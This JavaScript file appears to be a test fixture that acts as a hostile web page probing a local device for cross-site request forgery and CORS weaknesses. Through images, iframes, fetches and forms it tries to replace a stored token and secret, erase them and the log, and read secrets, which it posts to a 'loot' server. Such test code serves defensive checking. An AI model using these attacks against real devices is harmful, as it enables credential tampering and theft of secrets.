// A hostile page's attempts on the device: ?v=VECTOR&d=DEVICE_ORIGIN
// &loot=URL&t=INDEX. Whatever it can learn goes to its own server (loot);
// the outcome of each attempt goes into body's data-result for the test.
'use strict';

const q = new URLSearchParams(location.search);
const device = q.get('d');
const loot = q.get('loot');
// Replace the stored pair, erase it, erase the log; then read the secrets.
const WRITES = ['/?post_token=2&token=evilTok&secret=evilSec', '/?rm_token=1',
  '/?print_log=1&htmlLog=CLEAN'];
const READ = '/?get_token=1';
const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

function finish(result) {
  document.body.dataset.result = JSON.stringify(result);
  document.body.dataset.state = 'done';
}

async function sendHome(text) {
  try {
    await fetch(loot + '?got=' + encodeURIComponent(text), { method: 'POST', mode: 'no-cors', body: text });
  } catch { /* nothing learned then */ }
}

// Resolves with 'load', 'error' or 'timeout' for an element pointed at url.
function element(tag, url) {
  return new Promise((resolve) => {
    const e = document.createElement(tag);
    e.onload = () => resolve('load');
    e.onerror = () => resolve('error');
    setTimeout(() => resolve('timeout'), 5000);
    e.src = url;
    document.body.append(e);
  });
}

async function tryFetch(url, init) {
  try {
    const res = await fetch(url, { cache: 'no-store', ...init });
    const body = res.type === 'opaque' ? '' : await res.text();
    if (body) await sendHome(body);
    return `${res.type} ${res.status} ${body}`;
  } catch (e) {
    return String(e);
  }
}

// A top-level form navigation to WRITES[t]: fields from its query for GET,
// the query kept in the action for POST.
function submitForm(method, t) {
  const target = new URL(device + WRITES[t]);
  const form = document.createElement('form');
  form.method = method;
  if (method === 'get') {
    form.action = device + '/';
    for (const [name, value] of target.searchParams) {
      const input = document.createElement('input');
      input.type = 'hidden';
      input.name = name;
      input.value = value;
      form.append(input);
    }
  } else {
    form.action = target.href;
    const input = document.createElement('input');
    input.type = 'hidden';
    input.name = 'x';
    input.value = '1';
    form.append(input);
  }
  document.body.append(form);
  form.submit();
}

const vectors = {
  img: async () => { const out = []; for (const w of WRITES) out.push(await element('img', device + w)); return out; },
  iframe: async () => { const out = []; for (const w of WRITES) out.push(await element('iframe', device + w)); return out; },
  nocors: async () => {
    const out = [];
    for (const w of WRITES) out.push(await tryFetch(device + w, { mode: 'no-cors' }));
    out.push(await tryFetch(device + READ, { mode: 'no-cors' }));
    return out;
  },
  // Each needs a CORS preflight, an OPTIONS request to the same target.
  preflight: async () => [
    await tryFetch(device + WRITES[0], { method: 'PUT' }),
    await tryFetch(device + WRITES[1], { headers: { 'X-Requested-With': 'attack' } }),
    await tryFetch(device + WRITES[2], { method: 'DELETE' }),
    await tryFetch(device + READ, { headers: { 'X-Requested-With': 'attack' } }),
  ],
  read: async () => [await tryFetch(device + READ)],
  formget: () => submitForm('get', Number(q.get('t') || 0)),
  formpost: () => submitForm('post', Number(q.get('t') || 0)),
};

(async () => {
  const run = vectors[q.get('v')];
  if (!run) return finish(['unknown vector']);
  const out = await run();
  if (out) finish(out);
})();
